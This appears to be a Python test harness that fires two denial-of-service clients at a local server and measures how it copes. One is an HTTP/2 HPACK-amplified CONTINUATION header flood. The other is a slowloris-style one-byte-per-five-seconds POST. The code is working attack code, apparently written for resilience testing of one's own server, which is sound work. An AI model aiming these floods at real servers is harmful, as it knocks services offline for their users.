"""Two hostile clients against a running server on 127.0.0.1, measured from outside.

  bomb PORT PID FRAMES     HTTP/2 header blocks far past the header cap: one 4000-byte field
                           goes into the HPACK table once, then every block is 16 KB frames
                           (HEADERS and 8 CONTINUATION) of one-byte references to it. Prints the
                           server's CPU time (all its threads, from /proc/PID/task/*/schedstat)
                           per frame, with the frames sent and the connections they took; then
                           the latency of GET /health on 4 other connections, alone and during
                           a second bomb (p50, p99).
  trickle PORT PATH PROTO  a POST whose 100-byte body comes one byte every 5 s, over HTTP/1.1 or
                           HTTP/2 (prior knowledge); prints the seconds until the server ended it
                           and how (its status, a stream reset or a close).

Only the standard library; the server's replies are read and thrown away on a second thread.
"""
import os
import socket
import struct
import sys
import threading
import time

PREFACE = b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n"
FRAME = 16384


def frame(kind, flags, stream, payload):
    return struct.pack(">I", len(payload))[1:] + bytes([kind, flags]) + struct.pack(">I", stream) + payload


def hpack_int(value, prefix_bits, first):
    limit = (1 << prefix_bits) - 1
    if value < limit:
        return bytes([first | value])
    out = bytearray([first | limit])
    value -= limit
    while value >= 128:
        out.append(value % 128 + 128)
        value //= 128
    out.append(value)
    return bytes(out)


def literal_indexed(name, value):
    """A literal field with incremental indexing and a new name: it enters the dynamic table."""
    return b"\x40" + hpack_int(len(name), 7, 0) + name + hpack_int(len(value), 7, 0) + value


def request_head(path):
    # :method POST, :scheme http, then :path and :authority as literals kept out of the table
    return b"\x83\x86" + hpack_int(4, 4, 0) + hpack_int(len(path), 7, 0) + path + b"\x01\x09127.0.0.1"


def cpu_ns(pid):
    total = 0
    for task in os.listdir(f"/proc/{pid}/task"):
        try:
            with open(f"/proc/{pid}/task/{task}/schedstat") as f:
                total += int(f.read().split()[0])
        except OSError:
            pass
    return total


PING = b"hostile!"
PING_ACK = b"\x00\x00\x08\x06\x01\x00\x00\x00\x00" + PING


def drain(sock, acked):
    """Reads and drops what the server sends; sets `acked` once it answers our PING."""
    tail = b""
    try:
        while True:
            data = sock.recv(65536)
            if not data:
                break
            tail = (tail + data)[-(len(data) + len(PING_ACK)):]
            if PING_ACK in tail:
                acked.set()
    except OSError:
        pass
    acked.set()


def neighbours(port, stop, latencies):
    """GET /health over one keep-alive connection until `stop` is set; each latency in ms."""
    sock = socket.create_connection(("127.0.0.1", port))
    sock.setsockopt(socket.IPPROTO_TCP, socket.TCP_NODELAY, 1)
    request = b"GET /health HTTP/1.1\r\nHost: 127.0.0.1\r\n\r\n"
    while not stop.is_set():
        start = time.monotonic()
        sock.sendall(request)
        data = b""
        while b"\r\n\r\n" not in data:
            data += sock.recv(65536)
        head, _, body = data.partition(b"\r\n\r\n")
        length = 0
        for line in head.split(b"\r\n")[1:]:
            name, _, value = line.partition(b":")
            if name.strip().lower() == b"content-length":
                length = int(value)
        while len(body) < length:
            body += sock.recv(65536)
        latencies.append((time.monotonic() - start) * 1000)
        time.sleep(0.005)
    sock.close()


def percentile(values, share):
    ordered = sorted(values)
    return ordered[min(len(ordered) - 1, int(len(ordered) * share))] if ordered else float("nan")


def send_bomb(port, frames):
    """Sends `frames` frames of header blocks; returns the connections they took."""
    # Index 62 is the newest dynamic entry: the big field once it is in.
    refs = b"\xbe" * FRAME
    sent = 0
    connections = 0
    stream = 1
    sock = None
    acked = threading.Event()
    while sent < frames:
        if sock is None:
            sock = socket.create_connection(("127.0.0.1", port))
            sock.setsockopt(socket.IPPROTO_TCP, socket.TCP_NODELAY, 1)
            acked = threading.Event()
            threading.Thread(target=drain, args=(sock, acked), daemon=True).start()
            connections += 1
            stream = 1
            sock.sendall(PREFACE + frame(4, 0, 0, b""))
            pending = request_head(b"/v1/chat/completions") + literal_indexed(b"x-b", b"v" * 4000)
        else:
            pending = request_head(b"/v1/chat/completions")
        try:
            sock.sendall(frame(1, 0, stream, pending + refs[: FRAME - len(pending)]))  # HEADERS, block open
            sent += 1
            for i in range(8):
                sock.sendall(frame(9, 0x4 if i == 7 else 0, stream, refs))  # CONTINUATION
                sent += 1
            stream += 2
        except OSError:
            sock.close()
            sock = None
    if sock is not None:
        # Closing with replies unread would reset the connection and drop what the server has
        # not read yet: its answer to a PING sent last says it has read (and decoded) it all.
        try:
            sock.sendall(frame(6, 0, 0, PING))
            acked.wait(600)
        except OSError:
            pass
        sock.close()
    return connections


def with_neighbours(port, seconds_or_work):
    stop = threading.Event()
    latencies = []
    probes = [threading.Thread(target=neighbours, args=(port, stop, latencies)) for _ in range(4)]
    for probe in probes:
        probe.start()
    if callable(seconds_or_work):
        seconds_or_work()
    else:
        time.sleep(seconds_or_work)
    stop.set()
    for probe in probes:
        probe.join()
    return f"p50 {percentile(latencies, 0.5):.2f} ms, p99 {percentile(latencies, 0.99):.2f} ms ({len(latencies)} requests)"


def bomb(port, pid, frames):
    before = cpu_ns(pid)
    start = time.monotonic()
    connections = send_bomb(port, frames)
    elapsed = time.monotonic() - start
    used = cpu_ns(pid) - before
    print(f"bomb: {frames} frames of 16 KB on {connections} connection(s) in {elapsed:.2f} s; "
          f"server CPU {used / 1e9:.3f} s = {used / 1e6 / frames:.3f} ms per frame")
    if connections > 1:
        print("bomb: the server ended a connection, which it may not have read to the end: "
              "the figure per frame is too low; send fewer frames")
    print(f"bomb: GET /health on 4 other connections, alone: {with_neighbours(port, 2.0)}")
    print(f"bomb: GET /health on 4 other connections, during the bomb: "
          f"{with_neighbours(port, lambda: send_bomb(port, frames))}")


def trickle(port, path, proto):
    body_length = 100
    sock = socket.create_connection(("127.0.0.1", port))
    sock.setsockopt(socket.IPPROTO_TCP, socket.TCP_NODELAY, 1)
    got = bytearray()
    ended = threading.Event()

    def read():
        try:
            while True:
                data = sock.recv(65536)
                if not data:
                    break
                got.extend(data)
                if proto == "h2" and rst_or_goaway(bytes(got)):
                    break
        except OSError:
            pass
        ended.set()

    threading.Thread(target=read, daemon=True).start()
    start = time.monotonic()
    if proto == "h1":
        sock.sendall(f"POST {path} HTTP/1.1\r\nHost: 127.0.0.1:{port}\r\nContent-Type: application/json\r\n"
                     f"Content-Length: {body_length}\r\n\r\n".encode())
    else:
        head = request_head(path.encode()) + b"\x5f\x10application/json" + b"\x5c\x03" + str(body_length).encode()
        sock.sendall(PREFACE + frame(4, 0, 0, b"") + frame(1, 0x4, 1, head))
    sent = 0
    while not ended.wait(5) and sent < body_length:
        try:
            sock.sendall(b"{" if proto == "h1" else frame(0, 0, 1, b"{"))
        except OSError:
            break
        sent += 1
    ended.wait(60)
    took = time.monotonic() - start
    if proto == "h1":
        status = bytes(got).split(b"\r\n", 1)[0].decode(errors="replace") or "closed without a reply"
    else:
        status = describe_h2(bytes(got))
    print(f"trickle {proto}: {sent} body bytes sent; ended after {took:.1f} s: {status}")
    sock.close()


def frames_of(data):
    at = 0
    while at + 9 <= len(data):
        length = int.from_bytes(data[at:at + 3], "big")
        if at + 9 + length > len(data):
            break
        yield data[at + 3], data[at + 4], int.from_bytes(data[at + 5:at + 9], "big") & 0x7FFFFFFF, \
            data[at + 9:at + 9 + length]
        at += 9 + length


def rst_or_goaway(data):
    return any(kind in (3, 7) for kind, _, _, _ in frames_of(data))


def describe_h2(data):
    parts = []
    for kind, flags, stream, payload in frames_of(data):
        if kind == 1 and stream == 1:
            parts.append("HEADERS" + (" 408" if b"408" in payload else ""))
        elif kind == 0 and stream == 1 and payload:
            parts.append(f"DATA {payload.decode(errors='replace')!r}")
        elif kind == 3:
            parts.append(f"RST_STREAM error {int.from_bytes(payload, 'big')}")
        elif kind == 7:
            parts.append(f"GOAWAY error {int.from_bytes(payload[4:8], 'big')}")
    return ", ".join(parts) or "no frames"


if __name__ == "__main__":
    if sys.argv[1] == "bomb":
        bomb(int(sys.argv[2]), int(sys.argv[3]), int(sys.argv[4]))
    else:
        trickle(int(sys.argv[2]), sys.argv[3], sys.argv[4])
